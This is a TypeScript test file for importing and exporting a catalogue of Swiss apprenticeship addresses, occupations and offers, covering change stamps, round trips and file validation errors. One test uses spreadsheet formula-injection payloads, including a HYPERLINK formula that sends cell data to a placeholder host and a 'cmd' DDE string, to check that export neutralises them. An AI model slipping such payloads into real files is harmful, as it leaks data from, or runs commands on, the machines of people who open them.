// @vitest-environment node
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { tablenames } from '../../src/core/tables';
import { emptyCatalogue, generateCatalogue, upsertRows } from '../http/app';
import { openCentreDb, type CentreDb } from '../db/database';
import { exportCatalogue, tableCsv } from './export';
import { importFolder, runAfterChange, type ImportResult } from './import';
import {
  berufeHeader,
  first,
  folder,
  removeTemps,
  second,
  tempDir,
} from '../../testsupport/server/import-fixtures';
import { fileLimits } from './textfile';
import { catalogueState } from '../db/state';

afterEach(removeTemps);

async function apply(
  db: CentreDb,
  files: Record<string, string | Buffer>,
  now?: Date,
): Promise<ImportResult> {
  const { problems, result } = await importFolder(db, folder(files), now);
  expect(problems).toEqual([]);
  return result!;
}

const stamps = (db: CentreDb, table: string) =>
  Object.fromEntries(
    (db.prepare(`SELECT * FROM ${table}`).all() as Record<string, number>[]).map((r) => [
      Object.values(r)[0],
      [r.lastmodified, r.deleted],
    ]),
  );

/** The database as a phone sees it, and its version, to show that nothing was written. */
const snapshot = (db: CentreDb) => ({
  rows: tablenames.map((t) => db.prepare(`SELECT * FROM ${t} ORDER BY rowid`).all()),
  version: catalogueState(db).version,
});

describe('import', () => {
  it('applies full states: stamps only what changed, marks what is gone, counts per table', async () => {
    const db = openCentreDb(undefined, emptyCatalogue);
    const r1 = await apply(db, first, new Date('2026-12-22T08:00:00Z'));
    expect(r1.stamp).toBe(20261222080000);
    expect(r1.tables).toEqual({
      base_adressen: { added: 2, changed: 0, deleted: 0, unchanged: 0 },
      base_berufe: { added: 3, changed: 0, deleted: 0, unchanged: 0 },
      base_fields: { added: 1, changed: 0, deleted: 0, unchanged: 0 },
      base_lehrstellen: { added: 2, changed: 0, deleted: 0, unchanged: 0 },
    });
    // the app's casing in the database, NULL and empty text kept apart, types converted
    expect(db.prepare('SELECT * FROM base_adressen ORDER BY Nr').all()).toMatchObject([
      { Nr: 1, Anrede: null, Strasse: 'Seeweg 3', Lat: 47.5, Elevation: 450 },
      { Nr: 2, Strasse: 'Dorfstrasse 1; Hof', Postfach: '', Tel: null, Lat: null },
    ]);
    expect(db.prepare('SELECT * FROM base_lehrstellen WHERE id = 101').get()).toMatchObject({
      Swissdok_VAM_Nr_MD: 11,
      Lehrstellen: 0,
      Lehrbeginn: null,
    });

    const r2 = await apply(db, second, new Date('2026-12-23T09:30:00Z'));
    expect(r2.tables.base_berufe).toEqual({ added: 1, changed: 1, deleted: 1, unchanged: 1 });
    expect(r2.tables.base_lehrstellen).toEqual({ added: 0, changed: 0, deleted: 0, unchanged: 2 });
    expect(r2.version).toBe(r1.version + 1);
    expect(stamps(db, 'base_berufe')).toEqual({
      10: [r2.stamp, 0],
      11: [r1.stamp, 0],
      12: [r2.stamp, 1],
      13: [r2.stamp, 0],
    });

    // the same files again change nothing, not even the version; a removed row that comes back is new
    const r3 = await apply(db, second);
    expect(r3.changed).toBe(false);
    expect(r3.version).toBe(r2.version);
    expect((await apply(db, first)).tables.base_berufe).toEqual({
      added: 1,
      changed: 1,
      deleted: 1,
      unchanged: 1,
    });
  });

  it('takes a stamp later than the last import and every row, even when the clock went back', async () => {
    const db = openCentreDb(undefined, emptyCatalogue);
    const r1 = await apply(db, first, new Date('2026-12-23T10:00:00Z'));
    const r2 = await apply(db, second, new Date('2026-12-20T10:00:00Z'));
    expect(r2.stamp).toBe(20261223100001);
    upsertRows(db, 'base_fields', [{ Zihlmann_ID: 2, Name: 'Kunst' }], 20261231235959);
    expect((await apply(db, first, new Date('2026-12-23T10:00:00Z'))).stamp).toBe(20270101000000);
    expect(r1.stamp).toBe(20261223100000);
  });

  it('export then import changes nothing, and carries a catalogue whole into another server', async () => {
    const db = openCentreDb(undefined, () => generateCatalogue(0.1, '2026-06-15'));
    upsertRows(db, 'base_info', [
      {
        id: 9001,
        Datum: '0000-00-00',
        Zeit: '00:00',
        Treffpunkt: 'Saal "Nord",\u000b2. Stock; Eingang\nhinten',
        Zusatztext: '',
        Swissdok_VAM_Nr_AD: 10,
      },
    ]);
    const dir = tempDir();
    exportCatalogue(db, dir);
    const before = snapshot(db);
    const again = await importFolder(db, dir);
    expect(again.problems).toEqual([]);
    expect(again.result!.changed).toBe(false);
    expect(snapshot(db)).toEqual(before);

    const other = openCentreDb(undefined, emptyCatalogue);
    expect((await importFolder(other, dir)).problems).toEqual([]);
    for (const t of tablenames) expect(tableCsv(other, t), t).toEqual(tableCsv(db, t));
  });
});

it('refuses a file past its size before reading it', async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  const { problems } = await importFolder(db, folder(first), undefined, { ...fileLimits, fileBytes: 200 });
  expect(problems).toContainEqual({
    file: 'base_adressen.csv',
    line: 0,
    column: 0,
    message: 'the file is larger than 200 bytes (253 bytes)',
  });
  expect(catalogueState(db).version).toBe(1);
});

it('exports texts a spreadsheet would run as formulas behind an apostrophe, and imports them unchanged', async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  await apply(db, first);
  const names = [
    '=HYPERLINK("http://example.invalid/?"&A1,"click")',
    "+cmd|' /C calc'!A0",
    '-2+3',
    '@SUM(A1:A9)',
    '\tTabulator AG',
    '\rWagenrücklauf GmbH',
    "'=schon geschützt",
    "''+zwei Apostrophe",
    "'Apostroph am Anfang",
    "'",
    'Gärtnerei Rosen AG',
  ];
  upsertRows(
    db,
    'base_adressen',
    names.map((Firma, i) => ({ Nr: 100 + i, Firma, Lat: -47.5 })),
  );
  const dir = tempDir();
  exportCatalogue(db, dir);
  const text = fs.readFileSync(path.join(dir, 'base_adressen.csv'), 'utf8');
  // no field of the file starts with a formula sign; numbers stay numbers
  const fields = text.split(/[,\n]/).map((f) => f.replace(/^"/, ''));
  expect(fields.filter((f) => /^[=+@\t\r]/.test(f) || /^-[^\d]/.test(f))).toEqual([]);
  expect(text).toContain(`,"'=HYPERLINK(""http:`);
  expect(text).toContain(',-47.5,');

  const other = openCentreDb(undefined, emptyCatalogue);
  expect((await importFolder(other, dir)).problems).toEqual([]);
  const firms = (d: CentreDb) =>
    d.prepare('SELECT Firma FROM base_adressen WHERE Nr >= 100 ORDER BY Nr').pluck().all();
  expect(firms(other)).toEqual(names);
  expect(other.prepare('SELECT DISTINCT Lat FROM base_adressen WHERE Nr >= 100').pluck().all()).toEqual([
    -47.5,
  ]);
  // and again: export then import changes nothing
  const before = snapshot(db);
  expect((await importFolder(db, dir)).result!.changed).toBe(false);
  expect(snapshot(db)).toEqual(before);
});

it('runs the steps after a change in order; a failing one does not stop the next', async () => {
  const lines: string[] = [];
  const steps = [
    () => 'one',
    function broken() {
      throw new Error('no push service');
    },
    async () => 'three',
  ];
  const failed = await runAfterChange(openCentreDb(undefined, emptyCatalogue), 1, steps, (l) =>
    lines.push(l),
  );
  expect(lines).toEqual(['one', 'after-change step broken failed: no push service', 'three']);
  expect(failed).toBe(1);
});

describe('files that do not pass', () => {
  const latin1 = Buffer.concat([
    Buffer.from(`${berufeHeader}\n10,Maurer/in (EFZ),,,,1,2,R\n11,G`),
    Buffer.from([0xe4]),
    Buffer.from('rtner/in (EFZ),,,,1,2,R\n'),
  ]);
  const berufe = (rows: string) => ({ 'base_berufe.csv': `${berufeHeader}\n${rows}` });
  const offers = (line: string) => ({
    'base_lehrstellen.jsonl': `{"id":100,"Swissdok_VAM_Nr_MD":10,"Kontakt_Adr_Nr":1,"Standort_Adr_Nr":1}\n${line}\n`,
  });
  it.each<[string, Record<string, string | Buffer>, [string, number, number, RegExp]]>([
    [
      'an unknown column',
      { 'base_fields.csv': 'Zihlmann_ID,Name,visible,Gruppe1,Gruppe2,Titel\n1,Natur,1,1,0,x\n' },
      ['base_fields.csv', 1, 6, /unknown column "Titel"/],
    ],
    [
      'a missing column',
      { 'base_fields.csv': 'Zihlmann_ID,Name,visible,Gruppe1\n1,Natur,1,1\n' },
      ['base_fields.csv', 1, 0, /"Gruppe2" is missing/],
    ],
    [
      'a column the server keeps',
      { 'base_fields.csv': 'Zihlmann_ID,Name,visible,Gruppe1,Gruppe2,lastmodified\n1,Natur,1,1,0,1\n' },
      ['base_fields.csv', 1, 6, /kept by the server/],
    ],
    ['a missing key', berufe('10,A,,,,1,2,R\n,B,,,,1,2,R\n'), ['base_berufe.csv', 3, 1, /key is missing/]],
    [
      'a bad number',
      berufe('10,A,,,,1,zwei,R\n'),
      ['base_berufe.csv', 2, 7, /Bildungsart: "zwei" is not a whole number/],
    ],
    [
      'a bad date',
      {
        'base_info.csv': 'id,Datum,Zeit,Treffpunkt,Zusatztext,Swissdok_VAM_Nr_AD\n1,2026-02-30,10:00,,,10\n',
      },
      ['base_info.csv', 2, 2, /Datum: "2026-02-30" is not a date/],
    ],
    [
      'a bad time',
      {
        'base_info.csv': 'id,Datum,Zeit,Treffpunkt,Zusatztext,Swissdok_VAM_Nr_AD\n1,2026-02-28,24:00,,,10\n',
      },
      ['base_info.csv', 2, 3, /Zeit: "24:00" is not a time/],
    ],
    [
      'a duplicate key',
      berufe('10,A,,,,1,2,R\n11,B,,,,1,2,R\n10,C,,,,1,2,R\n'),
      ['base_berufe.csv', 4, 1, /appears twice \(first on line 2\)/],
    ],
    [
      "an offer's missing occupation",
      offers('{"id":101, "Swissdok_VAM_Nr_MD":99,"Kontakt_Adr_Nr":1,"Standort_Adr_Nr":1}'),
      ['base_lehrstellen.jsonl', 2, 12, /Swissdok_VAM_Nr_MD: 99 is not in base_berufe/],
    ],
    [
      'an address left out that an offer in the database needs',
      { 'base_adressen.csv': first['base_adressen.csv'].split('\n').slice(0, 2).join('\n') },
      ['base_adressen.csv', 0, 0, /Nr 2 is left out, but base_lehrstellen \(id 100\)/],
    ],
    ['a row with a field too many', berufe('10,A,,,,1,2,R,x\n'), ['base_berufe.csv', 2, 9, /9 fields/]],
    [
      'an unclosed quote',
      berufe('10,A,,,,1,2,R\n11,"B,,,,1,2,R\n'),
      ['base_berufe.csv', 3, 2, /never closed/],
    ],
    ['text that is no UTF-8', { 'base_berufe.csv': latin1 }, ['base_berufe.csv', 3, 0, /not UTF-8/]],
    [
      'a field past its size',
      berufe(`10,A,,,,1,2,R\n11,"${'x'.repeat(fileLimits.fieldChars + 1)}",,,,1,2,R\n`),
      ['base_berufe.csv', 3, 2, /a field longer than 20000 characters/],
    ],
    [
      'a quoted field past the size of a row, over many lines',
      berufe(`10,A,,,,1,2,R\n11,B,"${'Zeile\n'.repeat(fileLimits.rowChars / 6 + 1)}",,,1,2,R\n`),
      ['base_berufe.csv', 3, 3, /a row longer than 100000 characters/],
    ],
    [
      'a line past its size',
      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.lineBytes)}"}`),
      ['base_lehrstellen.jsonl', 2, 0, /a line longer than 400000 bytes/],
    ],
    [
      'a JSON text past the size of a field',
      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.fieldChars + 1)}"}`),
      ['base_lehrstellen.jsonl', 2, 35, /Lehrbeginn: a field longer than 20000 characters/],
    ],
    [
      'a line that is no JSON object',
      offers('[101, 10]'),
      ['base_lehrstellen.jsonl', 2, 0, /not a JSON object/],
    ],
    ['a file of no table', { 'base_firmen.csv': 'Nr\n1\n' }, ['base_firmen.csv', 0, 0, /no catalogue table/]],
    [
      'two files for one table',
      { 'base_fields.csv': first['base_fields.csv'], 'base_fields.jsonl': '{"Zihlmann_ID":1}\n' },
      ['base_fields.jsonl', 0, 0, /a second file for base_fields/],
    ],
  ])('%s: nothing is written', async (_name, files, [file, line, column, message]) => {
    const db = openCentreDb(undefined, emptyCatalogue);
    await apply(db, first);
    const before = snapshot(db);
    const { problems, result } = await importFolder(db, folder({ ...files }));
    expect(result).toBeNull();
    expect(problems).toHaveLength(1);
    expect(problems[0]).toMatchObject({ file, line, column, message: expect.stringMatching(message) });
    expect(snapshot(db)).toEqual(before);
  });
});
